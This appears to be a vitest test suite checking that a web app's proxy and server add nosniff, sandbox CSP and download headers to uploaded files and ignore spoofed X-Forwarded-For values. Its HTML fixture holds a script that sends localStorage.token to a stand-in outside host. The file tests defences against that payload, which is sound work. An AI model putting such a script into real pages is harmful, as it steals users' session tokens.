import { EventEmitter } from 'node:events';
import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startAppServer, type RunningAppServer } from '../scripts/app_server';
import { backendPrefixes } from '../scripts/backend_prefixes';
import { isFilePath, passedOnHeaders } from '../scripts/file_answers';
import { proxy } from '../vite.config';

// The file paths of the back ends the app reads files from, and API paths that are not files.
const FILE_PATHS = [
  '/ctz-api/media/v1/files/42',
  '/ctz-api/media/v1/business-files/a.png',
  '/ctz-api/media/v1/resource-images/x.png',
  '/ctz-api/files/id-7',
  '/ctz-api/rs/files/so-tay.pdf',
  '/ctz-api/integration/tthc/files/2026/a.pdf',
  '/portal-api/tdtt/phieuDangKyFiles/DownloadFile',
  '/portal-api/tdtt/DonThuFiles/DownloadFile',
  '/portal-api/tdtt/donThuKetQuaCongVanFiles/downloadFile',
  '/map-api/gateway/mapservice/v1/media/places/park.png',
  '/lookup/media/jar.png',
  '/storage/uploads/a.jpg',
  // spelled another way, still the same path to a back end
  '/ctz-api/%6Dedia/v1/files/42',
  '/ctz-api/media%2Fv1/x',
  '/ctz-api/bad%zz/x',
];
const API_PATHS = [
  '/ctz-api/profiles/me',
  '/ctz-api/integration/dtkn/donThu/list',
  '/portal-api/tdtt/phieuDangKy/getAll',
  '/eid/sign-on',
  '/web/news/12',
  '/hssk/records',
  '/api/1.0/public/live-stream/dev-1',
];

const FORWARDED_POLICY = "sandbox; frame-ancestors 'none'";
const HTML = '<!doctype html><script>fetch("https://elsewhere.example/?t="+localStorage.token)</script>';

describe('which answers are files', () => {
  it('takes every file path of the back ends for a file, and no API path', () => {
    expect(FILE_PATHS.filter((p) => !isFilePath(p))).toEqual([]);
    expect(API_PATHS.filter((p) => isFilePath(p))).toEqual([]);
  });

  it.each([
    ['text/html; charset=utf-8', undefined, 'attachment'],
    ['image/svg+xml', undefined, 'attachment'],
    ['video/mp4', undefined, 'attachment'],
    [undefined, undefined, 'attachment'],
    ['image/png', undefined, 'inline'],
    ['IMAGE/JPEG', undefined, 'inline'],
    ['application/pdf', 'inline; filename="bien_ban.pdf"', 'inline; filename="bien_ban.pdf"'],
    ['text/html', 'inline; filename="a.html"', 'attachment; filename="a.html"'],
  ])(
    'a file of type %s (disposition %s) goes on as %s, unsniffed and sandboxed',
    (type, disposition, wanted) => {
      const headers = passedOnHeaders('/ctz-api/media/v1/files/1', {
        'content-type': type,
        'content-disposition': disposition,
        'content-security-policy': "default-src *; script-src 'unsafe-inline'",
        'x-content-type-options': 'sniff',
        'cache-control': 'no-store',
      });
      expect(headers).toMatchObject({
        'content-disposition': wanted,
        'content-security-policy': 'sandbox',
        'x-content-type-options': 'nosniff',
        'cache-control': 'no-store',
      });
    },
  );

  it('treats an answer the back end offers as a download as a file on any path', () => {
    const headers: Record<string, string | undefined> = passedOnHeaders('/ctz-api/export', {
      'content-type': 'text/html',
      'content-disposition': 'attachment; filename=x.html',
    });
    expect(headers['content-security-policy']).toBe('sandbox');
    // an API answer goes on as it came
    const api = { 'content-type': 'application/json' };
    expect(passedOnHeaders('/ctz-api/profiles/me', api)).toBe(api);
  });
});

describe('the development proxy', () => {
  it('forwards exactly the back-end prefixes and gives a file answer of each the file headers', () => {
    expect(Object.keys(proxy).sort()).toEqual([...backendPrefixes].sort());
    for (const prefix of backendPrefixes) {
      const server = new EventEmitter();
      (proxy[prefix] as unknown as { configure: (s: EventEmitter) => void }).configure(server);
      const answer = { headers: { 'content-type': 'text/html' } as Record<string, string> };
      server.emit('proxyRes', answer, { url: `${prefix}/media/v1/files/7?x=1` });
      expect(answer.headers, prefix).toMatchObject({
        'content-type': 'text/html',
        'x-content-type-options': 'nosniff',
        'content-security-policy': FORWARDED_POLICY,
        'content-disposition': 'attachment',
      });
      for (const type of ['application/json', 'text/html', 'image/svg+xml']) {
        const page = { headers: { 'content-type': type } as Record<string, string> };
        server.emit('proxyRes', page, { url: `${prefix}/home/bus?files=1` });
        expect(page.headers, `${prefix} ${type}`).toEqual({
          'content-type': type,
          'x-content-type-options': 'nosniff',
          'content-security-policy': FORWARDED_POLICY,
        });
      }
      // the back end hears of the client's socket, not of what the client claims
      const upstream = new Map<string, string>();
      server.emit(
        'proxyReq',
        { setHeader: (name: string, value: string) => upstream.set(name, value) },
        { headers: { 'x-forwarded-for': '203.0.113.9' }, socket: { remoteAddress: '127.0.0.1' } },
      );
      expect(upstream.get('x-forwarded-for')).toBe('127.0.0.1');
    }
  });
});

describe('the production server', () => {
  let dir: string;
  let backend: Server;
  let app: RunningAppServer;
  const forwardedFor: string[] = [];

  beforeAll(async () => {
    dir = await mkdtemp(join(tmpdir(), 'file-answers-'));
    await writeFile(
      join(dir, 'index.html'),
      `<html><head><meta http-equiv="Content-Security-Policy" content="default-src 'self'" /></head></html>`,
    );
    // a back end that serves whatever was uploaded, as its uploader claimed it
    backend = createServer((req, res) => {
      forwardedFor.push(String(req.headers['x-forwarded-for']));
      const claimed = new URL(req.url ?? '/', 'http://x').searchParams.get('type') ?? 'text/html';
      res.writeHead(200, { 'Content-Type': claimed, 'X-From': 'backend' });
      res.end(req.url?.includes('json') ? '{"code":0}' : HTML);
    });
    await new Promise<void>((done) => backend.listen(0, '127.0.0.1', done));
    app = await startAppServer({
      root: dir,
      port: 0,
      backend: `http://127.0.0.1:${(backend.address() as AddressInfo).port}`,
    });
  });

  afterAll(async () => {
    await app.close();
    await new Promise((done) => backend.close(done));
    await rm(dir, { recursive: true, force: true });
  });

  it('passes no file of any back end on without the three headers', async () => {
    for (const prefix of backendPrefixes) {
      for (const [type, disposition] of [
        ['text/html', 'attachment'],
        ['image/svg%2Bxml', 'attachment'],
        ['image/png', 'inline'],
      ]) {
        const answer = await fetch(`${app.url}${prefix}/media/v1/files/9?type=${type}`);
        expect(answer.headers.get('x-from'), prefix).toBe('backend');
        expect(
          {
            nosniff: answer.headers.get('x-content-type-options'),
            policy: answer.headers.get('content-security-policy'),
            disposition: answer.headers.get('content-disposition'),
          },
          `${prefix} ${type}`,
        ).toEqual({ nosniff: 'nosniff', policy: FORWARDED_POLICY, disposition });
        await answer.arrayBuffer();
      }
    }
    for (const path of FILE_PATHS.filter((p) => backendPrefixes.some((b) => p.startsWith(`${b}/`)))) {
      const answer = await fetch(`${app.url}${path}`);
      expect(answer.headers.get('content-security-policy'), path).toBe(FORWARDED_POLICY);
      await answer.arrayBuffer();
    }
  });

  it('passes an API answer on as it came, with only the protection of every forwarded answer', async () => {
    const answer = await fetch(`${app.url}/ctz-api/profiles/json?type=application/json`);
    expect(answer.headers.get('content-type')).toBe('application/json');
    expect(answer.headers.get('content-security-policy')).toBe(FORWARDED_POLICY);
    expect(answer.headers.get('content-disposition')).toBeNull();
    expect(await answer.json()).toEqual({ code: 0 });
  });

  // [type the back end claims, whether the answer is JSON]
  const KINDS = [
    ['text/html; charset=utf-8', false],
    ['image/svg%2Bxml', false],
    ['application/json', true],
  ] as const;

  it.each(backendPrefixes.flatMap((prefix) => KINDS.map(([type, json]) => [prefix, type, json] as const)))(
    'gives a %s answer of type %s (not a file path) no way to run or be framed',
    async (prefix, type, json) => {
      const answer = await fetch(`${app.url}${prefix}/home/bus?type=${type}${json ? '&json' : ''}`, {
        headers: { accept: 'text/html', 'x-forwarded-for': '203.0.113.9' },
      });
      expect(answer.headers.get('x-from')).toBe('backend');
      expect(answer.headers.get('x-content-type-options')).toBe('nosniff');
      const policy = answer.headers.get('content-security-policy') ?? '';
      expect(policy.split(';').map((d) => d.trim())).toEqual(['sandbox', "frame-ancestors 'none'"]);
      // an API answer is not made a download
      expect(answer.headers.get('content-disposition')).toBeNull();
      await answer.arrayBuffer();
    },
  );

  it('tells the back end the client’s own address, never one the client made up', async () => {
    await (
      await fetch(`${app.url}/ctz-api/echo?json`, { headers: { 'x-forwarded-for': '203.0.113.9' } })
    ).text();
    expect(forwardedFor.at(-1)).toBe('127.0.0.1');
  });

  it.each([
    '/web/home/bus?lat=%3Cscript%3E',
    '/eid/login-sso/morlen-app',
    '/weather/data/2.5/weather',
    '/__control/otp?phone=0912345678',
  ])('forwards no host the app never calls at its own origin: %s is a page of the app', async (path) => {
    const answer = await fetch(`${app.url}${path}`, { headers: { accept: 'text/html' } });
    expect(answer.headers.get('x-from')).toBeNull();
    // the app's page, under the policy its head states first, and in its header what only a
    // header can say
    expect(answer.headers.get('content-security-policy')).toBe("frame-ancestors 'none'");
    expect(await answer.text()).toContain(
      `<html><head><meta http-equiv="Content-Security-Policy" content="default-src 'self'" />`,
    );
  });
});
